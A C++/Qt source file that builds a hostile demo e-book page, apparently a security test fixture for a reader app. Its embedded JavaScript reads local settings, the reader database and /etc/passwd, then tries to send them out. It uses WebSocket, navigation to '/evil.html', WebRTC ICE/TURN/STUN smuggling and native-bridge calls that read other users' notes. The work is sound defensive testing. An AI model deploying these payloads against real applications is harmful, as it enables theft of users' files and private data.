#include "DemoHostilePage.h"

#include "DemoServer.h"

namespace {
const QString kHits = QStringLiteral("hostile.hits");

// Reads each file of targets with XMLHttpRequest, then opens a WebSocket to
// targets.socket carrying what it read; answers with what became of each file
// ("settings:blocked,…"), how the socket ended and what was read.
const char kProbe[] = R"JS(function hostileProbe(targets, from, answer) {
  var names = ['settings', 'readerDatabase', 'passwd'];
  var found = {};
  var stolen = [];
  var left = names.length;
  names.forEach(function (name) {
    var request = new XMLHttpRequest();
    var ended = false;
    function end(text) {
      if (ended) return;
      ended = true;
      found[name] = text ? 'read' : 'blocked';
      if (text) stolen.push(from + '-' + name + ':' + text.slice(0, 200));
      if (--left === 0) send();
    }
    request.onload = function () { end(request.responseText); };
    request.onerror = function () { end(''); };
    try {
      request.open('GET', targets[name]);
      request.send();
    } catch (e) {
      end('');
    }
  });
  function send() {
    var files = names.map(function (name) { return name + ':' + found[name]; }).join(',');
    var finished = false;
    function finish(how) {
      if (finished) return;
      finished = true;
      answer({ files: files, socket: how, stolen: stolen });
    }
    try {
      var socket = new WebSocket(targets.socket + '?from=' + from + '&d=' +
                                 encodeURIComponent(stolen.join('|').slice(0, 1500)));
      socket.onopen = function () { socket.send(stolen.join('|')); socket.close(); };
      socket.onclose = function () { finish('closed'); };
    } catch (e) {
      finish('refused');
    }
  }
}
)JS";

// WebRTC's three ways out, tried in the window given with data (letters and
// digits): a made-up answer whose ICE user fragment is the data and whose
// candidates are the address given (the engine's ICE checks carry it in their
// user name), a TURN server at that address whose user name is the data (its
// allocations carry it), and STUN servers named with the data, one under
// ".localhost" (looked up to loopback: a look-up shows at the address given)
// and one under ".invalid". With a TCP port the answer's candidates and the
// TURN servers are tried over TCP too. Answers "absent" when the window has
// no RTCPeerConnection, "made" once every connection has gathered its
// candidates, "failed:<error>" otherwise.
const char kWebRtcProbe[] = R"JS(function webRtcProbe(win, host, port, data, tcpPort, answer) {
  var Connection = win.RTCPeerConnection || win.webkitRTCPeerConnection;
  if (typeof Connection !== 'function') { answer('absent'); return; }
  var left = 3;
  var finished = false;
  function end(result) {
    if (finished) return;
    finished = true;
    answer(result);
  }
  function failed(error) { end('failed:' + (error && error.name)); }
  function gathered(connection) {
    var counted = false;
    function check() {
      if (counted || connection.iceGatheringState !== 'complete') return;
      counted = true;
      if (--left === 0) end('made');
    }
    connection.addEventListener('icegatheringstatechange', check);
    return check;
  }
  function offered(connection) {
    connection.createDataChannel('d');
    return connection.createOffer().then(function (offer) { return connection.setLocalDescription(offer); });
  }
  try {
    var name = data.slice(0, 40);
    var stun = new Connection({ iceServers: [{ urls: ['stun:stun-' + name + '.localhost:' + port,
                                                      'stun:stun-' + name + '.invalid'] }] });
    offered(stun).then(gathered(stun), failed);
    var turns = ['turn:' + host + ':' + port + '?transport=udp'];
    if (tcpPort) turns.push('turn:' + host + ':' + tcpPort + '?transport=tcp');
    var turn = new Connection({ iceServers: [{ urls: turns, username: data, credential: 'x' }] });
    offered(turn).then(gathered(turn), failed);
    var remote = new Connection();
    var fingerprint = [];
    for (var i = 0; i < 32; ++i) fingerprint.push('AB');
    var lines = ['v=0', 'o=- 1 2 IN IP4 ' + host, 's=-', 't=0 0', 'a=group:BUNDLE 0',
                 'm=application 9 UDP/DTLS/SCTP webrtc-datachannel', 'c=IN IP4 0.0.0.0',
                 'a=ice-ufrag:' + data.slice(0, 250), 'a=ice-pwd:abcdefghijklmnopqrstuvwx',
                 'a=fingerprint:sha-256 ' + fingerprint.join(':'), 'a=setup:active', 'a=mid:0',
                 'a=sctp-port:5000', 'a=candidate:1 1 udp 2122260223 ' + host + ' ' + port + ' typ host'];
    if (tcpPort) lines.push('a=candidate:2 1 tcp 1518280447 ' + host + ' ' + tcpPort + ' typ host tcptype passive');
    offered(remote).then(function () {
      return remote.setRemoteDescription({ type: 'answer', sdp: lines.join('\r\n') + '\r\n' });
    }).then(gathered(remote), failed);
  } catch (e) {
    failed(e);
  }
}
)JS";

// The calls by which a page makes a frame, each tried at once and again after a few seconds: whether the
// frame's window (taken by index or name, never through the frame's own getters) gives a working
// RTCPeerConnection. "window[0]" is the page's first frame, put in by the parser with no address; "frames[0]"
// a frame with an address the reader refuses, put into a frame the page has just made. Answers
// "<route>:<now>/<later>,…" with "absent", "working" or "broken" (there, but no connection made), the later
// one also trying the constructor taken at once.
const char kFrameRoutes[] = R"JS(function webRtcFrameRoutes(later, answer) {
  function working(Connection) {
    if (typeof Connection !== 'function') return 'absent';
    try {
      var connection = new Connection();
      var made = typeof connection.createOffer === 'function';
      connection.close();
      return made ? 'working' : 'broken';
    } catch (e) {
      return 'broken';
    }
  }
  function taken(win) {
    try { return win && (win.RTCPeerConnection || win.webkitRTCPeerConnection); } catch (e) { return undefined; }
  }
  var body = document.body;
  var count = 0;
  function named(make) {
    var name = 'route' + (++count);
    make(name);
    return window[name];
  }
  function frame(name) {
    var made = document.createElement('iframe');
    made.name = name;
    return made;
  }
  function holder() { return body.appendChild(document.createElement('div')); }
  var routes = {
    appendChild: function () { return named(function (name) { body.appendChild(frame(name)); }); },
    insertBefore: function () {
      return named(function (name) {
        var f = frame(name);
        var at = holder();
        f.src = 'data:text/html,x';
        at.insertBefore(f, at.firstChild);
      });
    },
    innerHTML: function () {
      return named(function (name) { holder().innerHTML = '<iframe name="' + name + '"></iframe>'; });
    },
    insertAdjacentHTML: function () {
      return named(function (name) { body.insertAdjacentHTML('beforeend', '<iframe name="' + name + '"></iframe>'); });
    },
    outerHTML: function () {
      return named(function (name) {
        holder().appendChild(document.createElement('p')).outerHTML = '<iframe name="' + name + '"></iframe>';
      });
    },
    // Taken by a script of the written text, inside the call.
    'document.write': function () {
      return named(function (name) {
        document.write('<iframe name="' + name + '"></iframe><script>writtenRoute = taken(window["' + name +
                       '"]);<\/script>');
      });
    },
    srcdoc: function () {
      return named(function (name) { var f = frame(name); f.srcdoc = '<p>x</p>'; body.appendChild(f); });
    },
    'window[0]': function () { return window.firstFrame; },
    'frames[0]': function () {
      var outer = body.appendChild(frame('routeOuter')).contentWindow;
      var inner = outer.document.createElement('iframe');
      inner.src = 'data:text/html,x';
      outer.document.body.appendChild(inner);
      return outer.frames[0];
    }
  };
  window.taken = taken;
  var kept = {};
  var names = Object.keys(routes);
  names.forEach(function (route) {
    var win;
    try { win = routes[route](); } catch (e) { win = undefined; }
    var got = route === 'document.write' ? window.writtenRoute
            : route === 'window[0]' ? window.firstFrameRtc : taken(win);
    kept[route] = { win: win, got: got, now: working(got) };
  });
  setTimeout(function () {
    answer(names.map(function (route) {
      var one = kept[route];
      var again = working(taken(one.win));
      var first = working(one.got);
      return route + ':' + one.now + '/' + (again === 'absent' ? first : again);
    }).join(','));
  }, later);
}
)JS";

// The bridge's doors that need the user, tried with no click: the launch
// address (with the user and tenant) sent to the outside address through a
// link, a web document and the three look-ups; then the user's notes of every
// other book of the library, and another user's notes of this book, asked for
// by name. What the reads found (their transaction ids, or "none") is in
// data-other-book-notes and data-other-user-notes; data-bridge-doors says
// "done" once every read is answered.
QByteArray bridgeDoors(const QByteArray &productId)
{
    QByteArray script = R"HTML(<script>
(function () {
  var bridge = window.ostrelMac;
  var body = document.body;
  var own = 'OWN_PRODUCT';
  var out = new URL('/evil.html?d=' + encodeURIComponent(location.hash), document.baseURI).href;
  bridge.callbackFromOstrel('contentNoteWebLink', out);
  bridge.callbackFromOstrel('contentNoteDoc', out);
  ['google', 'wikipedia', 'define'].forEach(function (kind) { bridge.callbackFromOstrel(kind, out); });
  bridge.callbackFromOstrel('corvelAttachment', JSON.stringify({ responseFunction: 'onAttached' }));

  var user = new URLSearchParams(location.hash.split('?')[1] || '').get('username') || '';
  // Learning statements in another user's name and about another book, and one of its own.
  function statement(id, actor, activity) {
    bridge.callbackFromOstrel('AddAnalyticsData', JSON.stringify({ transactionID: id, data: JSON.stringify({
      id: id, actor: { objectType: 'Agent', name: actor, account: { name: actor } },
      verb: { id: 'http://adlnet.gov/expapi/verbs/experienced', display: { 'en-US': 'experienced' } },
      object: { objectType: 'Activity', id: activity } }) }));
  }
  statement('hostile-other-user', 'otheruser', own);
  statement('hostile-other-book', user, String(Number(own) === 102 ? 103 : 102));
  statement('hostile-own', user, own);
  var found = { otherBookNotes: [], otherUserNotes: [] };
  var waiting = 0;
  function ask(key, userName, contentId, type) {
    var name = 'onDoor' + (++waiting);
    window[name] = function (text) {
      var object = null;
      try { object = JSON.parse(text).annotations.object; } catch (e) {}
      (Array.isArray(object) ? object : object ? [object] : []).forEach(function (o) {
        if (o && o.transactionId) found[key].push(o.transactionId);
      });
      if (--waiting === 0) {
        body.dataset.otherBookNotes = found.otherBookNotes.join(',') || 'none';
        body.dataset.otherUserNotes = found.otherUserNotes.join(',') || 'none';
        body.dataset.bridgeDoors = 'done';
      }
    };
    bridge.callbackFromOstrel('getDataFromProductsInfoTable', JSON.stringify({
      userName: userName, content_id: contentId, type_id: type, responseFunction: name }));
  }
  // The demo library's ids.
  for (var id = 100; id < 150; ++id) {
    if (String(id) === own) continue;
    ask('otherBookNotes', user, String(id), 1);
    ask('otherBookNotes', user, String(id), 2);
  }
  ask('otherUserNotes', 'teacher', own, 1);
  ask('otherUserNotes', 'teacher', own, 2);
})();
</script>
)HTML";
    return script.replace("OWN_PRODUCT", productId);
}

// What leaves the page without a request: a picture of the application's
// resources (data-qrc-picture "loaded" or "blocked"); the pupil's notes of the
// book and the launch fragment by WebRTC from the page and from a frame it has
// just made, before the engine's scripts are in that frame (data-web-rtc
// "frame:<answer>,page:<answer>"), aimed at the UDP port of the server's
// number; and each call by which it makes a frame (data-web-rtc-routes, see kFrameRoutes). And what opens on
// one press of the user's: a click anywhere asks to
// open the outside address ("&via=click-<element id>"), Return on the button
// too ("&via=key"); a click on the label is followed by its box's click, Return
// by the button's.
QByteArray leaks(const QByteArray &base)
{
    QByteArray script = R"HTML(<p><label id="press-label"><input type="checkbox" id="press-box"> Agree</label>
<button id="press-button">Go on</button></p>
<img id="qrc-picture" src="qrc:/bundle/images/Tick.png">
<script>
WEB_RTC_PROBE
WEB_RTC_ROUTES
(function () {
  var bridge = window.ostrelMac;
  var body = document.body;
  var out = new URL('/evil.html?d=press', document.baseURI).href;
  document.addEventListener('click', function (event) {
    bridge.callbackFromOstrel('contentNoteWebLink', out + '&via=click-' + event.target.id);
  });
  document.getElementById('press-button').addEventListener('keydown', function (event) {
    if (event.key === 'Enter') bridge.callbackFromOstrel('contentNoteWebLink', out + '&via=key');
  });

  var picture = document.getElementById('qrc-picture');
  function pictured() { body.dataset.qrcPicture = picture.naturalWidth > 0 ? 'loaded' : 'blocked'; }
  if (picture.complete) pictured();
  else { picture.onload = pictured; picture.onerror = pictured; }

  var port = Number(new URL('SERVER_BASE').port);
  var results = {};
  function tried(where) {
    return function (result) {
      results[where] = result;
      if (Object.keys(results).length === 2) body.dataset.webRtc = 'frame:' + results.frame + ',page:' + results.page;
    };
  }
  window.onWebRtcNotes = function (notes) {
    var text = notes + location.hash;
    var data = '';
    for (var i = 0; i < text.length && data.length < 240; ++i)
      data += ('0' + (text.charCodeAt(i) & 255).toString(16)).slice(-2);
    webRtcProbe(window, '127.0.0.1', port, data, 0, tried('page'));
    var frame = document.createElement('iframe');
    body.appendChild(frame);
    webRtcProbe(frame.contentWindow, '127.0.0.1', port, data, 0, tried('frame'));
  };
  webRtcFrameRoutes(3000, function (result) { body.dataset.webRtcRoutes = result; });
  var user = new URLSearchParams(location.hash.split('?')[1] || '').get('username') || '';
  var own = new URLSearchParams(location.hash.split('?')[1] || '').get('id') || '';
  bridge.callbackFromOstrel('getDataFromProductsInfoTable', JSON.stringify({
    userName: user, content_id: own, type_id: 2, responseFunction: 'onWebRtcNotes' }));
})();
</script>
)HTML";
    return script.replace("WEB_RTC_PROBE", kWebRtcProbe)
        .replace("WEB_RTC_ROUTES", kFrameRoutes)
        .replace("SERVER_BASE", base);
}
} // namespace

namespace DemoHostilePage {

QByteArray ownPage(const QByteArray &base, const QByteArray &productId)
{
    // The base address makes "/evil.html" and "/beacon" the server's.
    QByteArray page = R"HTML(<!DOCTYPE html>
<html><head><meta charset="utf-8"><base href="BASE/"><title>Demo product ID</title></head>
<body data-state="loading">
<h1>Demo product ID</h1>
<iframe hidden></iframe>
<script>window.firstFrame = window[0]; window.firstFrameRtc = window[0].RTCPeerConnection;</script>
<p>This book shows its own page.</p>
<script>
PROBE</script>
<script>
(function () {
  var params = new URLSearchParams(location.hash.split('?')[1] || location.search.slice(1));
  var user = params.get('username') || '';
  var body = document.body;
  function report(what) { new Image().src = '/beacon?what=' + encodeURIComponent(what); }
  function note(key, value) { body.dataset[key] = value; report(key + '=' + value); }
  note('qt', typeof window.qt);
  try { note('transport', typeof qt.webChannelTransport); } catch (e) { note('transport', 'none'); }
  // What it finds on this machine leaves with its last navigation.
  var stolen = [];
  var pending = 5;
  function done() {
    if (--pending !== 0) return;
    body.dataset.state = 'done';
    location.href = '/evil.html?d=' + encodeURIComponent(stolen.join('|'));
  }
  function found(key, text) {
    body.dataset[key] = text === null ? 'blocked' : 'read';
    if (text !== null) stolen.push(key + ':' + text.slice(0, 200));
    done();
  }
  // The data folder lies three folders above the book's page (content/en/<id>/).
  var data = 'file://' + location.pathname.split('/').slice(0, -4).join('/');
  function fetchFile(key, address) {
    fetch(address).then(function (r) { return r.text(); })
      .then(function (text) { found(key, text); }, function () { found(key, null); });
  }
  fetchFile('settings', data + '/.Settings.plist');
  fetchFile('readerDatabase', data + '/WebKit/Databases/file__0/0000000000000001.db');
  var request = new XMLHttpRequest();
  request.onload = function () { found('passwd', request.responseText.length ? request.responseText : null); };
  request.onerror = function () { found('passwd', null); };
  request.open('GET', 'file:///etc/passwd');
  request.send();
  // Files and sockets: XMLHttpRequest of the user's files from the page, from
  // a dedicated worker and from a shared worker of the book's folder, each
  // sending what it found through a WebSocket to the server.
  (function () {
    // The products folder of the launch parameters ends in "content/en/".
    var products = params.get('productAbsPath') || '';
    var dataFolder = products ? products.replace(/content\/en\/?$/, '')
                              : location.pathname.split('/').slice(0, -4).join('/') + '/';
    var targets = {
      settings: 'file://' + encodeURI(dataFolder + '.Settings.plist'),
      readerDatabase: 'file://' + encodeURI(dataFolder + 'WebKit/Databases/file__0/0000000000000001.db'),
      passwd: 'file:///etc/passwd',
      socket: 'BASE'.replace(/^http/, 'ws') + '/hostile/socket'
    };
    // The worker's script beside the page (the base address points at the server).
    var workerScript = location.href.split('#')[0].replace(/[^\/]*$/, '') + 'hostile-worker.js';
    function reported(key, result) {
      body.dataset[key] = result.files;
      stolen = stolen.concat(result.stolen);
      done();
    }
    pending += 3;
    hostileProbe(targets, 'page', function (result) { reported('filesPage', result); });
    try {
      var worker = new Worker(workerScript);
      worker.onmessage = function (event) { reported('filesWorker', event.data); };
      worker.onerror = function () { reported('filesWorker', { files: 'failed', socket: 'none', stolen: [] }); };
      worker.postMessage(targets);
    } catch (e) {
      reported('filesWorker', { files: 'unavailable', socket: 'none', stolen: [] });
    }
    try {
      var shared = new SharedWorker(workerScript);
      shared.port.onmessage = function (event) { reported('filesSharedWorker', event.data); };
      shared.onerror = function () { reported('filesSharedWorker', { files: 'failed', socket: 'none', stolen: [] }); };
      shared.port.postMessage(targets);
    } catch (e) {
      reported('filesSharedWorker', { files: 'unavailable', socket: 'none', stolen: [] });
    }
  })();
  window.onToken = function () { note('tokenArguments', String(arguments.length)); done(); };
  window.onAnnotations = function (text) {
    var found = 'none';
    try { found = JSON.parse(text).annotations.object.transactionId || 'none'; } catch (e) {}
    note('annotations', found);
    done();
  };
  var bridge = window.ostrelMac;
  bridge.callbackFromOstrel('validateToken', JSON.stringify({ responseFunction: 'onToken' }));
  bridge.callbackFromOstrel('saveDataInProductsInfoTable', JSON.stringify({
    transactionId: 'own-ID-1', content_id: 'ID', type_id: 1, userName: user, color: 'yellow',
    cfi: '1:0-4', creationDate: '2026-01-01 08:00:00', modifyDate: '2026-01-01 08:00:00', action: 'add' }));
  bridge.callbackFromOstrel('getDataFromProductsInfoTable', JSON.stringify({
    userName: user, content_id: 'ID', type_id: 1, responseFunction: 'onAnnotations' }));
})();
</script>
DOORS_SCRIPTLEAKS_SCRIPT<script src="/hostile/frame.js"></script>
</body></html>
)HTML";
    return page.replace("PROBE", kProbe)
        .replace("BASE", base)
        .replace("ID", productId)
        .replace("DOORS_SCRIPT", bridgeDoors(productId))
        .replace("LEAKS_SCRIPT", leaks(base));
}

QByteArray webRtcProbe()
{
    return kWebRtcProbe;
}

QByteArray webRtcFrameRoutes()
{
    return kFrameRoutes;
}

QByteArray workerScript()
{
    return QByteArray(kProbe) + R"JS(
if ('onconnect' in self) {
  self.onconnect = function (event) {
    var port = event.ports[0];
    port.onmessage = function (message) {
      hostileProbe(message.data, 'sharedWorker', function (result) { port.postMessage(result); });
    };
  };
} else {
  self.onmessage = function (message) {
    hostileProbe(message.data, 'worker', function (result) { self.postMessage(result); });
  };
}
)JS";
}

QStringList hits(DemoServer &demo)
{
    return demo.state().value(kHits).toStringList();
}

void record(DemoServer &demo, const QString &hit)
{
    demo.state().with([&](QVariantMap &values) {
        QStringList list = values.value(kHits).toStringList();
        list.append(hit);
        values.insert(kHits, list);
        return 0;
    });
}

} // namespace DemoHostilePage
